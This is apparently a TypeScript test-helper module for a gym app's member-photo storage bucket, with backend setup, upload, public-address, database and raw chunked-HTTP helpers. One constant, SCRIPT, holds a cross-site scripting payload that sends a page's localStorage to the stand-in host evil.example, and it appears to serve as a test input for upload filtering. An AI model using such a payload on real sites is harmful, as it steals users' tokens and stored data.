/*
 * Gives the photo tests a running backend, a populated world and helpers that reach a photo
 * through the storage API, the public address, the database or the disk. The exported let bindings
 * are live: importers see the values that beforeAll assigns, and undefined before that. Helpers
 * therefore read them when called, not when the module loads. Two raw HTTP helpers cover requests
 * that the storage client does not make: one that withholds its body and one without a declared
 * length.
 */
import { readdirSync } from 'node:fs';
import { request as httpRequest, type IncomingHttpHeaders } from 'node:http';
import path from 'node:path';
import type { SupabaseClient } from '@supabase/supabase-js';
import { afterAll, beforeAll } from 'vitest';
import { startLocalBackend, temporaryDataDir, type LocalBackend } from '../src/testing';
import { buildWorld, createTrainer, type World } from './world';

// The photo bucket's test files share one setup and these helpers: each file that calls
// withPhotoBucket() gets a backend of its own; the bindings below are that file's.

export let backend: LocalBackend;
export let data: ReturnType<typeof temporaryDataDir>;
export let world: World;
export let trainerB1: SupabaseClient;
export let sequence = 0;

export const BUCKET = 'member-photos';
export const SIZE_LIMIT = 10 * 1024 * 1024;
/**
 * JPEG has eight bytes and PNG six, with different contents, so comparing bytes after an overwrite
 * tells which of the two is stored.
 */
export const JPEG = new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 1, 2, 3, 4]);
export const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 9, 9]);
export const SCRIPT: Uint8Array<ArrayBuffer> = new TextEncoder().encode('<script>fetch("https://evil.example/?" + JSON.stringify(localStorage))</script>');
/**
 * The counter keeps names apart within one millisecond: two calls at time 1700000000000 give
 * 1700000000000_0.jpg and 1700000000000_1.jpg.
 */
export const objectName = (ext = 'jpg') => `${Date.now()}_${sequence++}.${ext}`;

/** A backend of its own for the file, with the world of two owners and a trainer of gym B1. */
export function withPhotoBucket(): void {
  // The order matters: the backend needs the folder, the world needs the backend, and the trainer
  // is created by the world's ownerB in gym B1.
  beforeAll(async () => {
    data = temporaryDataDir();
    backend = await startLocalBackend({ dataDir: data.dir });
    world = await buildWorld(backend);
    trainerB1 = (await createTrainer(backend, world.ownerB, world.gyms.B1.id, 'Trainer B1')).client;
  });
  // Stops the backend before its folder goes. The optional calls cover a setup that failed before
  // assigning one of them, so that the first error is not followed by a second.
  afterAll(async () => {
    await backend?.stop();
    data?.remove();
  });
}

/**
 * Defaults are evaluated on each call, so world is already set and a new name is made each time.
 * The declared type stays image/jpeg even when PNG bytes are passed. A refusal comes back in the
 * result's error field.
 */
export const upload = (client = world.trainerA1, name = objectName(), bytes = JPEG, upsert = true) =>
  client.storage.from(BUCKET).upload(name, bytes, { contentType: 'image/jpeg', cacheControl: '3600', upsert });

/**
 * The address is put together without a request, so it can also be had for a name that was never
 * uploaded or has been removed.
 */
export const publicUrl = (name: string) => world.anon.storage.from(BUCKET).getPublicUrl(name).data.publicUrl;

export async function publicBytes(name: string): Promise<{ status: number; type: string | null; cache: string | null; bytes: Uint8Array }> {
  const response = await fetch(publicUrl(name));
  return {
    status: response.status,
    type: response.headers.get('content-type'),
    cache: response.headers.get('cache-control'),
    bytes: new Uint8Array(await response.arrayBuffer()),
  };
}

export const storedObjects = (name: string) => backend.sql('select name from storage.objects where bucket_id = $1 and name = $2', [BUCKET, name]);
export const filesIn = (folder: 'objects' | 'incoming') => readdirSync(path.join(data.dir, 'storage', folder));

/** Sets a member's photo as the app does, through REST as `client`. */
export const setPhoto = (client: SupabaseClient, memberId: string, url: string | null) =>
  client.from('members').update({ photo_url: url }).eq('id', memberId);

/**
 * The member must exist; without a row, reading photo_url of undefined throws.
 */
export const photoOf = async (memberId: string) => (await backend.sql<{ photo_url: string | null }>('select photo_url from members where id = $1', [memberId]))[0].photo_url;

/** A raw request whose body is never sent: only an answer given before reading the body arrives. */
export function answerWithoutBody(url: string, headers: Record<string, string>): Promise<{ status: number; body: Record<string, unknown> }> {
  return new Promise((resolve, reject) => {
    const sent = httpRequest(url, { method: 'POST', headers });
    sent.on('error', reject);
    sent.on('response', (response) => {
      let text = '';
      response.on('data', (chunk: Buffer) => (text += chunk.toString()));
      response.on('end', () => {
        resolve({ status: response.statusCode ?? 0, body: JSON.parse(text) as Record<string, unknown> });
        // The request was never ended, so its connection is closed here. This comes after resolve,
        // when a late error can no longer reject the promise.
        sent.destroy();
      });
    });
    // Node holds the headers back until the first write or the end of the request, and neither
    // happens here.
    sent.flushHeaders();
  });
}

/** A raw upload sent in chunks without a declared length. */
export function chunkedUpload(url: string, headers: Record<string, string>, size: number): Promise<{ status: number; headers: IncomingHttpHeaders; body: string }> {
  return new Promise((resolve, reject) => {
    const sent = httpRequest(url, { method: 'POST', headers: { ...headers, 'Transfer-Encoding': 'chunked' } });
    sent.on('error', reject);
    sent.on('response', (response) => {
      let text = '';
      response.on('data', (chunk: Buffer) => (text += chunk.toString()));
      response.on('end', () => resolve({ status: response.statusCode ?? 0, headers: response.headers, body: text }));
    });
    const chunk = Buffer.alloc(256 * 1024, 0xff);
    // The last chunk is cut to fit: for 10,485,761 bytes the loop writes 40 chunks of 262,144
    // bytes and then one of a single byte.
    for (let sentBytes = 0; sentBytes < size; sentBytes += chunk.length) sent.write(chunk.subarray(0, Math.min(chunk.length, size - sentBytes)));
    sent.end();
  });
}

export async function authHeaders(client: SupabaseClient): Promise<Record<string, string>> {
  // A client without a session sends the publishable key as its bearer token and so calls as an
  // anonymous user.
  const token = (await client.auth.getSession()).data.session?.access_token ?? backend.publishableKey;
  return { apikey: backend.publishableKey, Authorization: `Bearer ${token}` };
}
